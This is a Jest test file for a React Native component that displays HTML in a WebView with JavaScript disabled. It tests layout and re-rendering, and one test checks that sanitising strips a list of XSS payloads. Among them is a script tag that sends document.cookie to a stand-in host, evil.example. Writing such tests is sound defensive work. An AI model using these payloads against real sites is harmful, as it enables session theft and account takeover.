import { fireEvent, render, screen } from '@testing-library/react-native';
import type { ReactElement } from 'react';
import { StyleSheet } from 'react-native';

import { WebDisplay } from '../WebDisplay';

// Under Jest the phone renderer (a WebView with JavaScript off) draws; its page is what reaches the renderer.
const renderer = () => screen.UNSAFE_getByProps({ javaScriptEnabled: false });
const shownPage = () => renderer().props.source.html as string;
/** The box is laid out at this width, as a padded card on a phone would give it. */
const layOut = (width: number) =>
  fireEvent(screen.getByTestId('web-display'), 'layout', { nativeEvent: { layout: { x: 0, y: 0, width, height: 0 } } });
const show = (ui: ReactElement) => {
  const rendered = render(ui);
  layOut(320);
  return rendered;
};

describe('WebDisplay', () => {
  it('shows following paragraphs without space between them', () => {
    show(<WebDisplay html="<p>First</p><p>Second</p>" />);
    expect(shownPage()).toContain('p{margin:0}');
    expect(shownPage()).toContain('<p>First</p><p>Second</p>');
  });

  it.each([
    '<img src=x onerror=alert(document.cookie)>',
    '<script>fetch("//evil.example?c="+document.cookie)</script>',
    '<a href="javascript:alert(1)">tap</a>',
    '<svg/onload=alert(1)>',
    '<iframe src="javascript:alert(1)"></iframe>',
  ])('never hands %s on to the renderer', (payload) => {
    show(<WebDisplay html={`<p>Text</p>${payload}`} />);
    const body = shownPage().split('<body>')[1];
    expect(body).not.toMatch(/alert|document\.cookie|<script|onerror|onload|<iframe/);
    expect(body).toContain('<p>Text</p>');
  });

  it('draws an empty page for a missing text, and again only when the text changes', () => {
    const { rerender } = show(<WebDisplay html={null} />);
    expect(shownPage()).toContain('<body></body>');
    const first = renderer().props.source;
    rerender(<WebDisplay html={null} />);
    expect(renderer().props.source).toBe(first);
    rerender(<WebDisplay html="<p>New</p>" />);
    expect(shownPage()).toContain('<p>New</p>');
  });

  it.each([
    ['a padded card on a phone', 327.5, 327],
    ['the whole of a wide window', 1280, 1280],
  ])('lays the page out across the width of its box: %s', (_where, boxWidth, shownWidth) => {
    render(<WebDisplay html="<p>Text</p>" />);
    // Nothing is drawn before the box knows its width, so no line is ever wider than the box.
    expect(screen.UNSAFE_queryByProps({ javaScriptEnabled: false })).toBeNull();
    layOut(boxWidth);
    expect(StyleSheet.flatten(renderer().props.style).width).toBe(shownWidth);
  });
});
